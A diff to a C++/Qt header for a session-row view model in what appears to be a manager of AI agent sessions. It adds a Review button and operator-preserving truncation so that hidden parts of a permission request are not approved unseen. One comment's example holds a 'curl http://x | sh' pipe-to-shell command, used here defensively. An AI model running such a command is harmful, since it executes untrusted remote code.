@@ -36,12 +36,22 @@ class SessionRowViewModel : public QObject
     Q_PROPERTY(int contextUsed READ contextUsed NOTIFY changed)
     // "tool" (the tool and its detail), "question", or "text" (a preview or the status text).
     Q_PROPERTY(QString statusKind READ statusKind NOTIFY changed)
-    // The tool and detail of what the session asks permission for: its held request's (the one its answers
-    // answer), else its latest event's.
+    // The tool and the whole text of what the session asks permission for (its held request's, the one its
+    // answers answer, else its latest event's), its hidden characters drawn as marks.
     Q_PROPERTY(QString toolName READ toolName NOTIFY changed)
     Q_PROPERTY(QString toolDetail READ toolDetail NOTIFY changed)
+    // The tool line as laid out for its room (layOutToolLine): the width the tool's name takes, and the
+    // detail as drawn beside it on one line, cut so that its operators and its end stay in sight.
+    Q_PROPERTY(qreal toolNameWidth READ toolNameWidth NOTIFY changed)
+    Q_PROPERTY(QString detailLine READ detailLine NOTIFY changed)
+    Q_PROPERTY(bool detailIsCut READ detailIsCut NOTIFY changed)
     Q_PROPERTY(QString statusText READ statusText NOTIFY changed)
     Q_PROPERTY(bool showsPermissionButtons READ showsPermissionButtons NOTIFY changed)
+    // Allow (and Always Allow) stand only beside a detail line that shows the request well enough to approve
+    // it with one click (TovSession::allowsOneClick); otherwise Review stands in their place and opens the
+    // request whole on the chat page. Deny stands either way.
+    Q_PROPERTY(bool showsAllow READ showsAllow NOTIFY changed)
+    Q_PROPERTY(bool showsReview READ showsReview NOTIFY changed)
     Q_PROPERTY(bool showsDeny READ showsDeny NOTIFY changed)
     Q_PROPERTY(bool showsAlwaysAllow READ showsAlwaysAllow NOTIFY changed)
     Q_PROPERTY(bool allowPressed READ allowPressed NOTIFY changed)
@@ -61,6 +71,8 @@ class SessionRowViewModel : public QObject
     Q_PROPERTY(QString allowDescription READ allowDescription NOTIFY changed)
     Q_PROPERTY(QString denyDescription READ denyDescription NOTIFY changed)
     Q_PROPERTY(QString alwaysAllowDescription READ alwaysAllowDescription NOTIFY changed)
+    // "Opens the whole request of webapp: Bash ls AAAA… && curl http://x | sh".
+    Q_PROPERTY(QString reviewDescription READ reviewDescription NOTIFY changed)
     // What a question's answer buttons answer, for a screen reader: "Answers webapp's question: Which colour?".
     Q_PROPERTY(QString questionAnswerDescription READ questionAnswerDescription NOTIFY changed)
 
@@ -69,6 +81,8 @@ public:
         std::function<void()> allow;
         std::function<void()> deny;
         std::function<void()> alwaysAllow;
+        // Opens the chat page on the request, shown whole.
+        std::function<void()> review;
         std::function<void(int optionIndex)> answerQuestion;
         std::function<void()> focus;
         std::function<void()> kill;
@@ -100,9 +114,14 @@ public:
     int contextUsed() const;
     QString statusKind() const;
     QString toolName() const;
-    QString toolDetail() const;
+    QString toolDetail() const { return m_marked; }
+    qreal toolNameWidth() const { return m_toolNameWidth; }
+    QString detailLine() const { return m_detailLine; }
+    bool detailIsCut() const { return m_detailLine != m_markedLine; }
     QString statusText() const;
     bool showsPermissionButtons() const;
+    bool showsAllow() const;
+    bool showsReview() const;
     bool showsDeny() const;
     bool showsAlwaysAllow() const;
     bool allowPressed() const { return m_allowPressed; }
@@ -115,19 +134,23 @@ public:
     QString allowDescription() const;
     QString denyDescription() const;
     QString alwaysAllowDescription() const;
+    QString reviewDescription() const;
     QString questionAnswerDescription() const;
 
     Q_INVOKABLE void allow();
     Q_INVOKABLE void deny();
     Q_INVOKABLE void alwaysAllow();
+    Q_INVOKABLE void review();
     Q_INVOKABLE void answerQuestion(int optionIndex);
     Q_INVOKABLE void focus();
     Q_INVOKABLE void kill();
     Q_INVOKABLE void tap();
 
-    // The detail as one line of this width in this font: a command keeps its operators and its end in
-    // sight (CommandCut::keepingOperators).
-    Q_INVOKABLE static QString detailLine(const QString& detail, qreal width, const QFont& font);
+    // The room of the tool line and the fonts of the tool's name and of the detail: the name takes what it
+    // needs but at most what the detail leaves, and never less than half the line; the detail the rest,
+    // cut with CommandCut::keepingOperators. Worked out here once per change of the room or of the request,
+    // not at each paint.
+    Q_INVOKABLE void layOutToolLine(qreal width, qreal spacing, const QFont& nameFont, const QFont& detailFont);
 
 Q_SIGNALS:
     void changed();
@@ -137,12 +160,27 @@ private:
     void stateChanged();
     // Asks for the suggestions again; whether the answer differs from the last.
     bool updateSuggestions();
+    // The request's text changed: marks it again and lays the tool line out again.
+    void readRequest();
+    // Cuts the detail for the room the tool line has, and asks the session whether Allow may stand beside it.
+    void layOutDetail();
 
     QPointer<TovSession> m_session;
     const Actions m_actions;
     bool m_isAttention = false;
     bool m_allowPressed = false;
     bool m_hasSuggestions = false;
+    // The request's text, marked, and the same on one line.
+    QString m_marked;
+    QString m_markedLine;
+    // The tool line's room and fonts, and what it draws in them.
+    qreal m_lineWidth = 0;
+    qreal m_spacing = 0;
+    QFont m_nameFont;
+    QFont m_detailFont;
+    qreal m_toolNameWidth = 0;
+    QString m_detailLine;
+    bool m_allowBesideDetail = false;
     // The session's changes, announced together.
     CoalescedUpdate m_announce{[this] { emit changed(); }, CoalescedUpdate::Stage::row};
 };
